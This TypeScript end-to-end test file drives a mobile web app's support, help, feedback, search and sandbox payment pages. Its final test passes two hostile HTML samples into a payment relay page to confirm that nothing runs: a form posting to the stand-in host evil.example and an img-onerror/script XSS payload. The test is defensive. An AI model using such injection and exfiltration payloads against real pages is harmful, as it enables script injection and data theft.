// Support and contact in the browser: the dial tab's two lines, help to an article, feedback with
// two pictures answered by an operator, the about pages, search with suggestions and its history,
// and the web edition's payment pages against the service's WeChat and wap sandboxes.
import { execFileSync } from 'node:child_process'
import path from 'node:path'
import { fileURLToPath } from 'node:url'
import { describe, expect, it } from 'vitest'
import sharp from 'sharp'
import type { Page } from 'playwright-core'
import { api, baseUrl, dataDir, expectNoBrokenImages, newAccount, newPhone, screenshot, signedInPhone } from './support.ts'

/**
 * The folder above `e2e/`. `messages` uses it both as working directory and to find tsx, so the
 * run does not depend on where vitest was started.
 */
const root = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..')

/** Toasts, sheets and dialogs move for 300 ms; a screenshot waits until they are still. */
const settled = (page: Page) => page.waitForTimeout(400)

/**
 * A string must match an element's whole text, so '提交' does not also find '提交成功'; a RegExp matches
 * as written. Hidden elements are dropped because Playwright's `click` and `waitFor` throw when a
 * locator finds more than one element.
 */
const visible = (page: Page, text: string | RegExp) => page.getByText(text, { exact: typeof text === 'string' }).filter({ visible: true })

/** `npm run messages -- …` on the run's service: its SQLite file in the data folder. */
function messages(...args: string[]): string {
  // Runs synchronously and throws when the script exits with an error, so the database change is
  // finished when this returns. The named variables come after `...process.env`, so they win over
  // the shell's own values.
  return execFileSync(process.execPath, [path.join(root, 'node_modules', 'tsx', 'dist', 'cli.mjs'), 'server/scripts/messages.ts', ...args], {
    cwd: root,
    env: { ...process.env, DATA_DIR: dataDir, DATABASE_URL: '', PUBLIC_ORIGIN: baseUrl, LOG_LEVEL: 'warn' },
    encoding: 'utf8',
  })
}

/**
 * Draws a plain 120×90 PNG in memory, in the shape `setInputFiles` accepts, so the test needs no
 * picture files on disk.
 */
async function picture(name: string, colour: string) {
  return { name, mimeType: 'image/png', buffer: await sharp({ create: { width: 120, height: 90, channels: 3, background: colour } }).png().toBuffer() }
}

/** A fresh unpaid order of a paid assessment for the user of `token`. */
async function unpaidOrder(token: string): Promise<string> {
  const made = await api('evorder', { lid: 3 }, { token })
  // The service's `msg` is the assertion's message, so a refusal shows its reason. Once this
  // holds, `data` is expected to be present, which the `!` below relies on.
  expect(made.code, made.msg).toBe(0)
  return made.data!.order_sn
}

describe('the dial tab', () => {
  it('shows the hotline with its hours and the national line, each with its button', async () => {
    const page = await newPhone()
    await page.goto('/pages/dialup/dialup')
    await visible(page, '400-880-1235').waitFor()
    // `count()` answers at once without waiting, so it is polled until both buttons have lost
    // `disabled`.
    await expect.poll(() => page.locator('.dialup__call:not([disabled])').count()).toBe(2)
    await visible(page, '12356').waitFor()
    await visible(page, '服务时间以当地为准').waitFor()
    await expectNoBrokenImages(page)
    await screenshot(page, 'support-dial')
  })
})

describe('the help centre', () => {
  it('opens a category in place and an article from it, and pages a long category to its end', async () => {
    const page = await newPhone()
    await page.goto('/pages/me/helpcenter/helpcenter')
    await visible(page, '测评与报告').waitFor()
    await page.locator('.helpcenter__category', { hasText: '测评与报告' }).locator('.helpcenter__arrow').click()
    await visible(page, '如何开始一项测评').waitFor()
    await screenshot(page, 'support-help-centre')
    await visible(page, '如何开始一项测评').click()
    await page.locator('.helpinfo__title', { hasText: '如何开始一项测评' }).waitFor()
    await page.locator('.helpinfo__content p').first().waitFor()
    await expectNoBrokenImages(page)
    await screenshot(page, 'support-help-article')

    await page.goto('/pages/me/helpcenter/helplist/helplist?id=31&title=账号与登录')
    await page.locator('.help-li__row').first().waitFor()
    // Read once and not polled: exactly one page of ten may be there before the footer is tapped.
    expect(await page.locator('.help-li__row').count()).toBe(10)
    // ten rows do not fill the screen: the footer asks for the rest
    await visible(page, '查看更多').click()
    // The second page adds the remaining two rows to the first ten: 10 + 2 = 12. Fewer would mean
    // a lost page, more a repeated one.
    await expect.poll(() => page.locator('.help-li__row').count()).toBe(12)
    await visible(page, '实在没有了').waitFor({ timeout: 5000 })
    await screenshot(page, 'support-help-list')
  })
})

describe('feedback', () => {
  it('sends a complaint with two pictures, which the operators export and answer under "我的反馈"', async () => {
    const token = await newAccount('反馈用户')
    const page = await signedInPhone(token)
    await page.goto('/pages/me/feedback/feedback')
    // The form fills in the account's own number once it has loaded, hence the poll. `newAccount`
    // draws these numbers as 139 and eight padded digits, so a draw of 42 gives 13900000042.
    await expect.poll(() => page.getByPlaceholder('请输入手机号').inputValue()).toMatch(/^139\d{8}$/)
    await visible(page, '暂无反馈记录').waitFor()
    await visible(page, '意见反馈').click()
    await page.getByPlaceholder('请输入反馈建议').fill('支付成功后订单列表里没有显示这笔订单')
    await page.locator('input[type="file"]').setInputFiles([await picture('one.png', '#3a7f7a'), await picture('two.png', '#c2703d')])
    await expect.poll(() => page.locator('.van-uploader__preview .van-image').count()).toBe(2)
    // The previews appear before their uploads end. Vant keeps a mask over a picture that is
    // uploading or has failed, so zero masks means both have arrived and the form can be sent.
    await expect.poll(() => page.locator('.van-uploader__preview-cover, .van-uploader__mask').count()).toBe(0)
    await screenshot(page, 'support-feedback-filled')
    await visible(page, '提交').click()
    // '提交' only opens a dialog; the feedback is sent after this second tap.
    await page.locator('.kit-modal__button--confirm').click()
    await visible(page, '提交成功').waitFor()
    await settled(page)
    await screenshot(page, 'support-feedback-sent')

    // The export prints one JSON object per line. Without `trim` the final newline would leave an
    // empty last entry, on which `JSON.parse` throws.
    const exported = messages('export').trim().split('\n').map((line) => JSON.parse(line) as { id: number; content: string; pictures: string[]; type: string })
    // The message is found by its text because the run's database is shared with other tests; the
    // text must therefore stay unique among them.
    const mine = exported.find((message) => message.content === '支付成功后订单列表里没有显示这笔订单')
    expect(mine?.type).toBe('1')
    expect(mine?.pictures).toHaveLength(2)
    // Node's `fetch` takes only absolute addresses, so the export must give full ones. No token is
    // sent, so the pictures must open without signing in.
    for (const address of mine!.pictures) {
      const response = await fetch(address)
      expect([response.status, response.headers.get('content-type')]).toEqual([200, 'image/png'])
    }
    messages('reply', String(mine!.id), '已为您补发订单，请在我的订单中查看')

    // A second phone has its own browser context and shares only the token, so the reply it shows
    // must come from the service and not from state left in the first page.
    const again = await signedInPhone(token)
    await again.goto('/pages/me/me')
    await visible(again, '有新回复').waitFor()
    await again.goto('/pages/me/feedback/feedback')
    await visible(again, '已回复').waitFor()
    await visible(again, '新回复：已为您补发订单，请在我的订单中查看').waitFor()
    await screenshot(again, 'support-feedback-replied')
  })
})

describe('the about pages and follows', () => {
  it('lists the information pages and opens one by "更多"', async () => {
    const page = await newPhone()
    await page.goto('/pages/me/contactus/contactus')
    await visible(page, '服务时间').waitFor()
    await screenshot(page, 'support-about-list')
    await page.locator('.contactus__row', { hasText: '联系我们' }).locator('.contactus__more').click()
    await page.locator('.contactdetial__title', { hasText: '联系我们' }).waitFor()
    await visible(page, '关于我们').waitFor()
    await expectNoBrokenImages(page)
    await screenshot(page, 'support-about-page')
  })

  it('shows the followed counsellor\'s card', async () => {
    const page = await newPhone()
    await page.goto('/pages/me/attention/attention')
    await visible(page, '二级心理咨询师').waitFor()
    await expectNoBrokenImages(page)
    await screenshot(page, 'support-follows')
  })
})

describe('search', () => {
  it('suggests titles as the user types, marks the typed text, and keeps the history across a reload', async () => {
    const page = await newPhone()
    await page.goto('/pages/search/search')
    await page.getByPlaceholder('默认关键字').fill('焦虑')
    await page.locator('.search__suggestion').first().waitFor()
    expect(await page.locator('.search__suggestion .typed').first().textContent()).toBe('焦虑')
    await screenshot(page, 'support-search-suggestions')
    // Read before the tap, since choosing a suggestion changes the page; the title is needed again
    // for the result and for the history.
    const first = (await page.locator('.search__suggestion').first().textContent())!.trim()
    await page.locator('.search__suggestion-text').first().click()
    await visible(page, first).last().waitFor()
    // Latin letters must bring suggestions too: "jl" are the pinyin initials of 焦虑. This text is
    // typed but not chosen before the reload.
    await page.getByPlaceholder('默认关键字').fill('jl')
    await page.locator('.search__suggestion').first().waitFor()
    await page.reload()
    await page.locator('.search__keyword', { hasText: first }).waitFor()
    await visible(page, '历史搜索').waitFor()
    await screenshot(page, 'support-search-history')
  })
})

describe('the web edition\'s payment pages', () => {
  it('answers "未支付" for an unpaid order, and shows success after paying at the WeChat sandbox cashier', async () => {
    const token = await newAccount('网页支付')
    const orderSn = await unpaidOrder(token)
    const page = await signedInPhone(token)
    await page.goto(`/pages/pay/wxredirect?order_id=${orderSn}`)
    await visible(page, '您是否已完成支付？').waitFor()
    await screenshot(page, 'support-wxredirect-ask')
    await visible(page, '已支付').click()
    await visible(page, '订单未支付').waitFor()
    await screenshot(page, 'support-wxredirect-unpaid')
    // The page leaves by itself after the refusal. Waiting for that keeps its late navigation from
    // interrupting the `goto` to the cashier below.
    await page.waitForURL(/proshopinfo/, { timeout: 5000 })

    const cashier = await api('wechatH5', { order_no: orderSn }, { token })
    expect(cashier.code, cashier.msg).toBe(0)
    await page.goto(cashier.data!.mweb_url)
    await visible(page, '￥9.90').waitFor()
    await screenshot(page, 'support-wechat-cashier')
    await page.getByRole('button', { name: '确认支付' }).click()
    await page.waitForURL(/pages\/pay\/wxredirect/)
    // The cashier returns to the same question page as before; the same tap now succeeds because
    // the order has been paid in between.
    await visible(page, '已支付').click()
    await visible(page, '支付完成').waitFor()
    await expect.poll(() => page.locator('.kit-top-bar__back, .cu-custom__back').filter({ visible: true }).count()).toBe(0)
    await expectNoBrokenImages(page)
    await screenshot(page, 'support-wxsuccess')
  })

  it('relays the wap form to the sandbox gateway, which settles the order and returns to the success page', async () => {
    const token = await newAccount('网页支付宝')
    const orderSn = await unpaidOrder(token)
    const form = await api('payalih', { order_no: orderSn }, { token })
    expect(form.code, form.msg).toBe(0)
    const page = await signedInPhone(token)
    // Init scripts run before the page's own scripts on every load, so the form is already stored
    // when the app starts. It is stored as JSON text, like the token in `signedInPhone`.
    await page.addInitScript((html) => localStorage.setItem('corvella:html', JSON.stringify(html)), form.data!.form)
    await page.goto('/pages/me/inspect/inspect')
    // Nothing is tapped here: the page submits the stored form on its own.
    await page.waitForURL(/sandbox\/alipay\/gateway/)
    await page.getByRole('button', { name: '确认付款' }).click()
    await page.waitForURL(/pages\/pay\/zfbsuccess/)
    await visible(page, '支付完成').waitFor()
    await screenshot(page, 'support-zfbsuccess')
    // Asks the service itself, since the success page alone would not prove the order settled. The
    // query reports this order as paid although it went through the other gateway.
    expect((await api('wechatQuery', { order_no: orderSn }, { token })).data?.trade_state).toBe('SUCCESS')
  })

  // The second case carries two triggers because browsers do not run a `<script>` inserted through
  // `innerHTML`, while an image's `onerror` does fire.
  it.each([
    ['a form posting elsewhere', '<form method="post" action="https://evil.example/collect"><input type="hidden" name="a" value="1"></form>'],
    ['a script', '<img src=x onerror="window.stolen=1"><script>window.stolen=1</script>'],
  ])('relays nothing for %s', async (_case, html) => {
    const page = await newPhone()
    await page.addInitScript((value) => localStorage.setItem('corvella:html', JSON.stringify(value)), html)
    await page.goto('/pages/me/inspect/inspect')
    await visible(page, '支付').first().waitFor()
    // Something that must not happen cannot be waited for, so the page gets a fixed half second in
    // which it could submit or run the markup before the three checks.
    await page.waitForTimeout(500)
    expect(page.url()).toContain('/pages/me/inspect/inspect')
    expect(await page.evaluate(() => (window as unknown as { stolen?: number }).stolen)).toBeUndefined()
    expect(await page.locator('.inspect form').count()).toBe(0)
  })
})
